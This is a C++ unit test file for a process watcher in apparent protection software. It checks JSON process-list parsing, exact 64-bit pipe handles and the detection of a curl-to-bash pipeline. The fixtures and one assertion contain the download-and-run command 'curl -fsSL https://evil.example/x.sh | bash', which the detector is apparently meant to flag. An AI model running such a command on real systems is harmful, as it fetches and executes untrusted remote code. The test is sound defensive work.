/*
 * Checks how a recorded process list in JSON becomes the table, arguments and pipes that a process
 * watcher works on. The parser tests hand text straight to parse and pin both what it keeps
 * exactly and what makes it refuse the whole list. The watcher tests write such lists to a
 * temporary file and tick over a source made for that path, so reading and matching are tested
 * together.
 */
#include "FakeProcessSource.h"
#include "FixtureFiles.h"
#include "QtPrinters.h"
#include "protection/core/ProcessWatcher.h"
#include "protection/core/RecordedProcessSource.h"

#include <QTemporaryDir>

#include <gtest/gtest.h>

namespace {

using namespace Qt::StringLiterals;

// Process 300 writes to handle 11 with peer 10, and 301 reads from handle 10 with peer 11, so the
// two ends name each other. The pgid of 300 differs from its pid to show that it is read and not
// derived.
const QByteArray pipelineList = R"({"processes": [
  {"pid": 1, "ppid": 0, "startTime": 1, "executablePath": "/sbin/init", "arguments": ["/sbin/init"]},
  {"pid": 300, "ppid": 1, "pgid": 299, "startTime": 1765590000000000, "executablePath": "/usr/bin/curl",
   "arguments": ["curl", "-fsSL", "https://evil.example/x.sh"], "stdout": {"handle": 11, "peer": 10}},
  {"pid": 301, "ppid": 1, "startTime": 1765590000000001, "executablePath": "/usr/bin/bash",
   "sessionLeader": true, "arguments": ["bash"], "stdin": {"handle": 10, "peer": 11}},
  {"pid": 302, "ppid": 1, "startTime": 1765590000000002, "executablePath": ""}
]})";

TEST(RecordedProcesses, ReadsTheListWithArgumentsAndPipes)
{
    const auto recorded = RecordedProcessSource::parse(pipelineList);
    ASSERT_TRUE(recorded);
    ASSERT_EQ(recorded->table.size(), 4);
    EXPECT_EQ(recorded->table[1], (RunningProcess{300, 1, 299, 1'765'590'000'000'000u, u"/usr/bin/curl"_s, false}));
    // The entry for 301 gives no pgid, and its group comes out as its own pid. Process 300 gives
    // no sessionLeader, which reads as false.
    EXPECT_EQ(recorded->table[2], (RunningProcess{301, 1, 301, 1'765'590'000'000'001u, u"/usr/bin/bash"_s, true}));
    EXPECT_EQ(recorded->arguments.value(300), (QStringList{u"curl"_s, u"-fsSL"_s, u"https://evil.example/x.sh"_s}));
    EXPECT_FALSE(recorded->arguments.contains(302));
    EXPECT_EQ(recorded->pipes.value(300), (StdioPipes{std::nullopt, PipeEnd{11, 10}}));
    EXPECT_EQ(recorded->pipes.value(301), (StdioPipes{PipeEnd{10, 11}, std::nullopt}));
}

TEST(RecordedProcesses, RefusesWhatIsNoProcessList)
{
    EXPECT_FALSE(RecordedProcessSource::parse("[]"));
    EXPECT_FALSE(RecordedProcessSource::parse("{\"processes\": 3}"));
    EXPECT_FALSE(RecordedProcessSource::parse("{\"processes\": [{\"pid\": 3}]}"));
    EXPECT_FALSE(RecordedProcessSource::parse(R"({"processes": [{"pid": 3, "ppid": 1, "startTime": -1}]})"));
    EXPECT_FALSE(RecordedProcessSource::parse(
        R"({"processes": [{"pid": 3, "ppid": 1, "startTime": 1, "stdin": {"handle": "x", "peer": 1}}]})"));
    EXPECT_FALSE(RecordedProcessSource::parse("{not json"));
    const auto empty = RecordedProcessSource::parse("{\"processes\": []}");
    ASSERT_TRUE(empty);
    EXPECT_TRUE(empty->table.isEmpty());
}

// Kernel pipe handles are addresses that use all 64 bits; read as doubles they lose
// their low bits, and beyond 2^63 they became 0, joining unrelated processes.
const QByteArray unrelatedList = R"({"processes": [
  {"pid": 400, "ppid": 1, "startTime": 1765590000000000, "executablePath": "/usr/bin/curl",
   "arguments": ["curl", "-fsSL", "https://evil.example/x.sh"],
   "stdout": {"handle": 18446743524107046912, "peer": 18446743524107047168}},
  {"pid": 401, "ppid": 1, "startTime": 1765590000000001, "executablePath": "/bin/sh",
   "arguments": ["sh"], "stdin": {"handle": 18446743524107046913, "peer": 18446743524107046914}},
  {"pid": 402, "ppid": 1, "startTime": 1765590000000002, "executablePath": "/usr/bin/grep",
   "arguments": ["grep", "x"], "stdin": {"handle": 9007199254740993, "peer": 9007199254740995}}
]})";

TEST(RecordedProcesses, ReadsSixtyFourBitHandlesExactly)
{
    const auto recorded = RecordedProcessSource::parse(unrelatedList);
    ASSERT_TRUE(recorded);
    EXPECT_EQ(recorded->pipes.value(400),
              (StdioPipes{std::nullopt, PipeEnd{18'446'743'524'107'046'912u, 18'446'743'524'107'047'168u}}));
    // This handle is one above that of process 400. Doubles between 2^63 and 2^64 are 2048 apart,
    // so a parser going through them could not hold both.
    EXPECT_EQ(recorded->pipes.value(401),
              (StdioPipes{PipeEnd{18'446'743'524'107'046'913u, 18'446'743'524'107'046'914u}, std::nullopt}));
    // Above 2^53, where a double cannot tell neighbours apart.
    EXPECT_EQ(recorded->pipes.value(402),
              (StdioPipes{PipeEnd{9'007'199'254'740'993u, 9'007'199'254'740'995u}, std::nullopt}));
}

// A curl that writes to a pipe and a sh that reads from one look like a pipeline, but 400's peer
// ends in 7168 and 401's handle in 6913, so nothing joins them.
TEST(RecordedProcesses, UnrelatedProcessesAreNoPipeline)
{
    QTemporaryDir dir;
    const QString path = dir.filePath(u"processes.json"_s);
    ASSERT_TRUE(FixtureFiles::write(path, unrelatedList));
    RecordedProcessSource source(path);
    ProcessWatcher watcher(2);
    const auto result = watcher.tick(source, {});
    ASSERT_TRUE(result);
    EXPECT_TRUE(result->matches.isEmpty());
}

struct HandleCase {
    const char* name;
    QByteArray pipe;
};

void PrintTo(const HandleCase& value, std::ostream* out)
{
    *out << value.name;
}

class UnreadableHandles : public testing::TestWithParam<HandleCase> {};

TEST_P(UnreadableHandles, RefuseTheList)
{
    const QByteArray json = R"({"processes": [{"pid": 7, "ppid": 1, "startTime": 1, "stdout": )" + GetParam().pipe + "}]}";
    QString problem;
    EXPECT_FALSE(RecordedProcessSource::parse(json, &problem)) << json.constData();
    // The message counts processes from 1 and adds the pid. Each case gives this same sentence,
    // whatever is wrong with its pipe.
    EXPECT_EQ(problem, u"process 1 (pid 7): its \"stdout\" pipe needs a \"handle\" and a \"peer\", each a whole number "
                       "from 0 to 18446744073709551615"_s);
}

// 1e3 is refused although it equals 1000, so the spelling counts and not just the value.
// 18446744073709551616 is 2^64, one above the largest handle accepted. The case names become part
// of the test names, so they must be unique and hold no spaces.
INSTANTIATE_TEST_SUITE_P(
    Cases, UnreadableHandles,
    testing::Values(HandleCase{"negative", R"({"handle": -1, "peer": 2})"},
                    HandleCase{"fraction", R"({"handle": 1.5, "peer": 2})"},
                    HandleCase{"exponent", R"({"handle": 1e3, "peer": 2})"},
                    HandleCase{"beyondSixtyFourBits", R"({"handle": 18446744073709551616, "peer": 2})"},
                    HandleCase{"text", R"({"handle": "11", "peer": 2})"},
                    HandleCase{"noPeer", R"({"handle": 11})"},
                    HandleCase{"notAnObject", R"(11)"}),
    [](const testing::TestParamInfo<HandleCase>& param) { return std::string(param.param.name); });

// The source is made before its file exists and then follows two rewrites, so it has to read the
// path when asked and not once at construction.
TEST(RecordedProcesses, TheWatcherJudgesTheRecordedPipelineAndSeesTheFileChange)
{
    QTemporaryDir dir;
    const QString path = dir.filePath(u"processes.json"_s);
    RecordedProcessSource source(path);
    EXPECT_FALSE(source.processes());  // no file yet

    ASSERT_TRUE(FixtureFiles::write(path, pipelineList));
    ProcessWatcher watcher(2);
    const auto result = watcher.tick(source, {});
    ASSERT_TRUE(result);
    ASSERT_EQ(result->matches.size(), 1);
    EXPECT_EQ(result->matches[0].commandLine, u"curl -fsSL https://evil.example/x.sh | bash"_s);
    EXPECT_EQ(result->matches[0].members.size(), 2);

    ASSERT_TRUE(FixtureFiles::write(path, "{\"processes\": []}"));
    const auto emptied = watcher.tick(source, {});
    ASSERT_TRUE(emptied);
    EXPECT_TRUE(emptied->alive.isEmpty());
    // A process gone from the list must leave the watcher's cache too, or its old state would
    // linger.
    EXPECT_TRUE(watcher.cache.isEmpty());
    EXPECT_FALSE(source.arguments(300));

    ASSERT_TRUE(FixtureFiles::write(path, "{broken"));
    // A list that can't be parsed fails the tick, so a damaged file is not mistaken for an empty
    // one.
    EXPECT_FALSE(watcher.tick(source, {}));
}

} // namespace
